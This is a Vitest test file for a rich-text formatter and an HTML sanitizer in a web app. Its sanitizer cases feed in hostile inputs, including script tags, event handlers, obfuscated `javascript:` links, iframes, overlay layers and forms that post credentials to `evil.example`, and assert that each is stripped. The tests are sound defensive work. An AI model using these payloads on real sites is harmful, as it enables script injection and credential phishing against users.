import { describe, expect, it } from 'vitest';
import { repairDomForSanitizer } from '@/platform/happy-dom-shims';
import { formatRichText, richText, sanitizeHtml } from './rich-text';

// Runs while the module loads, before any test body. The purifier is created on the first
// `sanitizeHtml` call and then kept, so this has to come earlier.
repairDomForSanitizer();

/**
 * Written out because `IMAGE_STYLE` is not exported; a change there must be repeated here and in
 * the `richText` test.
 */
const FIXED = 'style="max-width:100%;height:auto;display:block;margin:0px auto;"';

describe('formatRichText', () => {
  // The expected texts depend on the order of the replacements. The fixed style goes in last:
  // earlier, the width rule would turn its own max-width into "max-max-width". Removed attributes
  // leave their separating spaces behind, hence the three spaces before ">" in the first image
  // row.
  it.each([
    {
      name: 'a width declaration closed by ";" becomes max-width:100%',
      html: '<p style="width:300px;color:red;">x</p>',
      expected: '<p style="max-width:100%;color:red;">x</p>',
    },
    {
      name: 'a last width declaration without ";" stays',
      html: '<div style="color:red;width:300px">x</div>',
      expected: '<div style="color:red;width:300px">x</div>',
    },
    {
      name: 'every width declaration is replaced, in any letter case',
      html: '<td STYLE="WIDTH:10px;height:2px;width: 50%;">x</td>',
      expected: '<td STYLE="max-width:100%;height:2px;max-width:100%;">x</td>',
    },
    {
      name: 'max-width and min-width are matched from their "width:" on',
      html: '<div style="max-width:50%;min-width:10px;">x</div>',
      expected: '<div style="max-max-width:100%;min-max-width:100%;">x</div>',
    },
    {
      name: 'single-quoted style attributes outside images are left alone',
      html: "<p style='width:300px;'>x</p>",
      expected: "<p style='width:300px;'>x</p>",
    },
    {
      name: 'self-closing line breaks are removed, plain ones stay',
      html: 'a<br/>b<BR />c<br>d<br class="x"/>e',
      expected: 'abc<br>de',
    },
    {
      name: 'an image loses its style, width and height and gets the fixed style',
      html: '<img src="/a.png" width="600" height=\'400\' style="width:600px;border:1px">',
      expected: `<img ${FIXED} src="/a.png"   >`,
    },
    {
      name: 'an image in upper case with single-quoted attributes',
      html: "<IMG style='float:left' WIDTH='10' src='b.png'/>",
      expected: `<img ${FIXED}   src='b.png'/>`,
    },
    {
      name: 'data attributes of an image that end in width are not size attributes',
      html: '<img data-width="3" src="c.png">',
      expected: `<img ${FIXED} data-width="3" src="c.png">`,
    },
    { name: 'plain text is unchanged', html: '法律条文', expected: '法律条文' },
  ])('$name', ({ html, expected }) => {
    expect(formatRichText(html)).toBe(expected);
  });

  it('gives every image exactly the fixed style', () => {
    const out = formatRichText('<p><img src="1.png" style="width:10px;"><img src="2.png" style=""></p>');
    expect(out.match(/style=/g)).toHaveLength(2);
    // Splitting at two occurrences gives three parts; with only two "style=" in the text, neither
    // image kept its old one.
    expect(out.split(FIXED)).toHaveLength(3);
  });
});

describe('sanitizeHtml', () => {
  // Each pattern is matched against the whole output, so a banned word fails the test even as
  // leftover text. `&colon;` is the HTML entity for ":", which a parser decodes.
  it.each([
    { name: 'script elements', html: '<p>a</p><script>alert(1)</script>', banned: /<script|alert/i },
    { name: 'event-handler attributes', html: '<img src="x.png" onerror="alert(1)"><p onclick="go()">b</p>', banned: /onerror|onclick/i },
    { name: 'javascript: links', html: '<a href="javascript:alert(1)">x</a>', banned: /javascript:/i },
    { name: 'javascript: in mixed case and with entities', html: '<a href="JaVaScRiPt&colon;alert(1)">x</a>', banned: /javascript/i },
    { name: 'object embeds', html: '<object data="x.swf"></object><embed src="y.swf">', banned: /object|embed|swf/i },
    { name: 'scripts inside SVG', html: '<svg><script>alert(1)</script><a href="javascript:x()">k</a></svg>', banned: /script|alert/i },
  ])('never lets $name through', ({ html, banned }) => {
    expect(sanitizeHtml(html)).not.toMatch(banned);
  });

  it('keeps images, styles, tables and links, and opens links apart from the app', () => {
    const out = sanitizeHtml(
      '<table><tbody><tr><td style="color:red">1</td></tr></tbody></table><img src="/uploads/a.png" style="max-width:100%"><a href="https://example.com/x" target="_self">x</a>',
    );
    const doc = new DOMParser().parseFromString(out, 'text/html');
    expect(doc.querySelector('td')?.getAttribute('style')).toBe('color:red');
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('/uploads/a.png');
    expect(doc.querySelector('img')?.getAttribute('style')).toBe('max-width:100%');
    const link = doc.querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://example.com/x');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([
    {
      name: 'a style element, and the text stays',
      html: '<style>body{display:none}.van-nav-bar{opacity:0}</style><p>正文</p>',
      expected: '<p>正文</p>',
    },
    { name: 'a style element inside SVG', html: '<svg><style>*{color:red}</style></svg>', expected: '<svg></svg>' },
    { name: 'a stylesheet link', html: '<link rel="stylesheet" href="https://evil.example/x.css"><p>a</p>', expected: '<p>a</p>' },
    {
      name: 'a form with its fields and buttons (their words stay as text)',
      html: '<form action="https://evil.example/steal" method="post"><p>账号</p><input name="u"><textarea>x</textarea><select><option>1</option></select><button>提交</button></form>',
      expected: '<p>账号</p>x1提交',
    },
    { name: 'a form field outside a form', html: '<input type="password" form="f" formaction="https://evil.example">', expected: '' },
    { name: 'an open dialog, leaving its words in the flow', html: '<dialog open><p>请加客服微信</p></dialog>', expected: '<p>请加客服微信</p>' },
    { name: 'a popover and its trigger attributes', html: '<div popover="manual" id="p">层</div><span popovertarget="p">开</span>', expected: '<div id="p">层</div><span>开</span>' },
    { name: 'a frame', html: '<iframe src="https://evil.example"></iframe><p>b</p>', expected: '<p>b</p>' },
    {
      name: 'a fixed full-screen layer, keeping its colours',
      html: '<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#333">请加客服微信</div>',
      expected: '<div style="background:#fff;color:#333">请加客服微信</div>',
    },
    {
      name: 'an absolute layer whose style holds nothing else',
      html: '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh">x</div>',
      expected: '<div>x</div>',
    },
    { name: 'a negative margin that pulls text over the title', html: '<p style="margin-top:-300px">y</p>', expected: '<p>y</p>' },
    {
      name: 'the app\'s own overlay and bar classes, keeping others',
      html: '<div class="van-overlay qx-title-bar note">z</div><span class="van-popup">w</span>',
      expected: '<div class="note">z</div><span>w</span>',
    },
    { name: 'SVG sizes in viewport units', html: '<svg width="100vw" height="100vh"></svg>', expected: '<svg></svg>' },
    { name: 'an autofocus attribute', html: '<div autofocus tabindex="0">f</div>', expected: '<div tabindex="0">f</div>' },
  ])('takes out $name', ({ html, expected }) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });
});

describe('richText', () => {
  it('rewrites and sanitizes in one go', () => {
    // Needs both stages: rewriting takes out the width and the line break, sanitizing the
    // `onerror`.
    const out = richText('<img src="a.png" width="9" onerror="x()"><br/>');
    expect(out).not.toMatch(/onerror|width="9"|<br/);
    // Compares the style's value alone, not the attribute around it, and so shows that the
    // sanitizer keeps it.
    expect(out).toContain('max-width:100%;height:auto;display:block;margin:0px auto;');
  });

  it.each([null, undefined, ''])('gives the empty text for %s', (value) => {
    expect(richText(value)).toBe('');
  });
});
